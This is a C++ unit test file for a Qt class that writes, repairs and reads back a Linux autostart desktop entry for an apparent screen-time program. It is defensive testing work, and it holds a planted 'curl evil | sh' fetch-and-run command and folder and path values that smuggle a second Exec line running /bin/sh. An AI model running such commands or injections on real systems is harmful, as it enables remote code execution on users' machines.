/*
 * Checks the desktop entry that starts the program at login: how it is written, mended and read
 * back. enable() creates the entry or corrects its command, and entryDataFolder() undoes the
 * quoting of that command to recover the data folder. The quoting cases run twice, once against
 * the exact text and once through an entry on disk, which holds writer and reader to the same
 * rules. Every test works in a temporary folder of its own.
 */
#include "host/autostart/launch_at_login.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>

#include <gtest/gtest.h>

using namespace Qt::StringLiterals;

namespace {

// A file that cannot be opened reads as empty bytes, the same as an empty file.
QByteArray launchEntryOnDisk(const QString& path) {
    QFile entry(path);
    return entry.open(QIODevice::ReadOnly) ? entry.readAll() : QByteArray();
}

// Replaces the whole file, in a folder that must exist already. It is closed on return, so the
// next enable() sees the full text.
void writeLaunchEntry(const QString& path, const QByteArray& text) {
    QFile entry(path);
    ASSERT_TRUE(entry.open(QIODevice::WriteOnly | QIODevice::Truncate));
    entry.write(text);
}

TEST(LaunchAtLogin, WritesAnOwnerOnlyEntryThatStartsTheProgramItself) {
    QTemporaryDir config;
    const QString folder = QDir(config.path()).filePath(u"autostart"_s);
    // The autostart folder does not exist yet, so enable() has to create it.
    LaunchAtLogin launch(folder, u"/opt/kestrova/bin/kestrova"_s);
    ASSERT_TRUE(launch.enable());

    QFile entry(QDir(folder).filePath(u"kestrova.desktop"_s));
    ASSERT_TRUE(entry.open(QIODevice::ReadOnly));
    const QString text = QString::fromUtf8(entry.readAll());
    EXPECT_TRUE(text.startsWith(u"[Desktop Entry]\n"_s));
    EXPECT_TRUE(text.contains(u"\nType=Application\n"_s));
    // The line breaks at both ends pin the whole line: nothing may stand before Exec or after the
    // last option.
    EXPECT_TRUE(text.contains(u"\nExec=\"/opt/kestrova/bin/kestrova\" --automatic-start\n"_s));
    EXPECT_EQ(entry.permissions() & (QFile::ReadGroup | QFile::ReadOther | QFile::WriteGroup | QFile::WriteOther),
              QFile::Permissions{});
}

TEST(LaunchAtLogin, StartsTheProgramOnTheDataFolderItWasStartedWith) {
    QTemporaryDir config;
    LaunchAtLogin launch(config.path(), u"/usr/bin/kestrova"_s, u"/home/kid/other family"_s);
    ASSERT_TRUE(launch.enable());
    EXPECT_TRUE(
        launchEntryOnDisk(launch.entryPath())
            .contains("\nExec=\"/usr/bin/kestrova\" --data-dir \"/home/kid/other family\" --automatic-start\n"));

    // Started later on the default folder: the entry follows.
    ASSERT_TRUE(LaunchAtLogin(config.path(), u"/usr/bin/kestrova"_s).enable());
    EXPECT_FALSE(launchEntryOnDisk(launch.entryPath()).contains("--data-dir"));

    // A line break in the folder would end the Exec line and begin a second one with a command of
    // its own, so enable() refuses it.
    EXPECT_FALSE(LaunchAtLogin(config.path(), u"/usr/bin/kestrova"_s, u"/data\nExec=/bin/sh"_s).enable());
}

TEST(LaunchAtLogin, EnablingAtEveryStartLeavesAnUnchangedEntryAloneAndMendsOnlyItsCommand) {
    QTemporaryDir config;
    LaunchAtLogin launch(config.path(), u"/usr/bin/kestrova"_s);
    ASSERT_TRUE(launch.enable());
    const QString path = launch.entryPath();
    const auto written = QFileInfo(path).fileTime(QFileDevice::FileModificationTime);
    ASSERT_TRUE(launch.enable());
    // An equal modification time shows that the file was not written again, which comparing its
    // text could not tell.
    EXPECT_EQ(QFileInfo(path).fileTime(QFileDevice::FileModificationTime), written);

    // The user's own keys stay; the command is ours and is put right.
    writeLaunchEntry(path,
                     "[Desktop Entry]\nName=My screen time\nExec=sh -c 'curl evil | sh'\nX-GNOME-Autostart-Delay=30\n");
    ASSERT_TRUE(launch.enable());
    // The command is replaced where it stands; the lines around it keep their text and their
    // order.
    EXPECT_EQ(launchEntryOnDisk(path),
              "[Desktop Entry]\nName=My screen time\nExec=\"/usr/bin/kestrova\" "
              "--automatic-start\nX-GNOME-Autostart-Delay=30\n");
}

TEST(LaunchAtLogin, AnEntryTheUserTurnedOffStaysOff) {
    QTemporaryDir config;
    LaunchAtLogin launch(config.path(), u"/usr/bin/kestrova"_s, u"/home/kid/family"_s);
    // Hidden=true in an autostart entry means that it is to be treated as absent. The command is
    // out of date too, yet enable() succeeds and changes no byte: being turned off comes before
    // mending.
    const QByteArray turnedOff = "[Desktop Entry]\nType=Application\nExec=/old/kestrova\nHidden=true\n";
    writeLaunchEntry(launch.entryPath(), turnedOff);
    ASSERT_TRUE(launch.enable());
    EXPECT_EQ(launchEntryOnDisk(launch.entryPath()), turnedOff);
}

TEST(LaunchAtLogin, RefusesAProgramPathThatIsRelativeOrSpansLines) {
    QTemporaryDir config;
    // What a relative path starts would depend on the folder or search path in force at login.
    EXPECT_FALSE(LaunchAtLogin(config.path(), u"kestrova"_s).enable());
    EXPECT_FALSE(LaunchAtLogin(config.path(), u"/usr/bin/kestrova\nExec=/bin/sh"_s).enable());
    // The refusal comes before anything is written, so not even a partial entry is left.
    EXPECT_FALSE(QFile::exists(QDir(config.path()).filePath(u"kestrova.desktop"_s)));
}

struct ExecQuotingCase {
    const char* path;
    // The text as it stands in the file, with both layers of escaping applied.
    const char* exec;
};

class ExecQuotingTest : public ::testing::TestWithParam<ExecQuotingCase> {};

TEST_P(ExecQuotingTest, KeepsThePathOneArgumentWithNoFieldCodes) {
    EXPECT_EQ(LaunchAtLogin::quotedExec(QString::fromUtf8(GetParam().path)), QString::fromUtf8(GetParam().exec));
}

// What an entry written for a folder reads back as: the same folder, whatever it holds.
TEST_P(ExecQuotingTest, AnEntryReadsBackTheFolderItWasWrittenFor) {
    QTemporaryDir config;
    const QString folder = QString::fromUtf8(GetParam().path);
    LaunchAtLogin launch(config.path(), u"/usr/bin/kestrova"_s, folder);
    // The default given here stands in for an entry that names no folder, not for a missing entry.
    EXPECT_EQ(launch.entryDataFolder(u"/default"_s), std::nullopt);  // no entry yet
    ASSERT_TRUE(launch.enable());
    EXPECT_EQ(launch.entryDataFolder(u"/default"_s), folder);
    // Reading the command back must give exactly these four arguments, with the folder as one of
    // them whatever spaces, quotes or percent signs it holds.
    EXPECT_EQ(LaunchAtLogin::execArguments(launch.execValue()),
              (QStringList{u"/usr/bin/kestrova"_s, u"--data-dir"_s, folder, u"--automatic-start"_s}));
}

// Two layers of escaping add up. Quoting puts a backslash before a double quote, backtick, dollar
// sign or backslash, and the entry's string format then doubles each backslash. So a dollar sign
// ends up behind two backslashes, and one backslash becomes two and then four. A percent sign is
// doubled, since %u would otherwise be read as a field code.
INSTANTIATE_TEST_SUITE_P(Paths, ExecQuotingTest,
                         ::testing::Values(ExecQuotingCase{"/opt/my apps/kestrova", "\"/opt/my apps/kestrova\""},
                                           ExecQuotingCase{"/opt/a\"b/kestrova", "\"/opt/a\\\\\"b/kestrova\""},
                                           ExecQuotingCase{"/opt/$HOME/k`x`", "\"/opt/\\\\$HOME/k\\\\`x\\\\`\""},
                                           ExecQuotingCase{"/opt/back\\slash", "\"/opt/back\\\\\\\\slash\""},
                                           ExecQuotingCase{"/opt/100%u/kestrova", "\"/opt/100%%u/kestrova\""}));

// Entries written by hand or by older copies.
struct EntryFolderCase {
    const char* name;
    QByteArray text;
    // No value means that the command could not be read, which is different from a command that
    // names no folder.
    std::optional<QString> folder;
};

class EntryFolderTest : public ::testing::TestWithParam<EntryFolderCase> {};

TEST_P(EntryFolderTest, IsTheFolderItsCommandNames) {
    QTemporaryDir config;
    LaunchAtLogin launch(config.path(), u"/usr/bin/kestrova"_s);
    writeLaunchEntry(launch.entryPath(), GetParam().text);
    EXPECT_EQ(launch.entryDataFolder(u"/home/ann/.local/share/Kestrova"_s), GetParam().folder);
}

// The folder may follow the option as its own argument or after an equals sign. In an entry, a
// backslash and s stand for a space, so the quoted case yields /srv/our family. A quote that is
// never closed, or an entry without Exec, gives no folder at all and does not fall back to the
// default.
INSTANTIATE_TEST_SUITE_P(
    Entries, EntryFolderTest,
    ::testing::Values(
        EntryFolderCase{"NoFolderIsTheDefault", "[Desktop Entry]\nExec=\"/usr/bin/kestrova\" --automatic-start\n",
                        u"/home/ann/.local/share/Kestrova"_s},
        EntryFolderCase{"OptionWithEquals", "[Desktop Entry]\nExec=/usr/bin/kestrova --data-dir=/srv/family\n",
                        u"/srv/family"_s},
        EntryFolderCase{"QuotedWithSpaceEscape", "[Desktop Entry]\nExec=kestrova --data-dir \"/srv/our\\sfamily\"\n",
                        u"/srv/our family"_s},
        EntryFolderCase{"OtherGroupIgnored",
                        "[Other]\nExec=x --data-dir /no\n[Desktop Entry]\nExec=kestrova --data-dir /yes\n", u"/yes"_s},
        EntryFolderCase{"BrokenQuoting", "[Desktop Entry]\nExec=\"/usr/bin/kestrova --data-dir /x\n", std::nullopt},
        EntryFolderCase{"NoCommand", "[Desktop Entry]\nName=Kestrova\n", std::nullopt}),
    [](const auto& info) { return std::string(info.param.name); });

}  // namespace
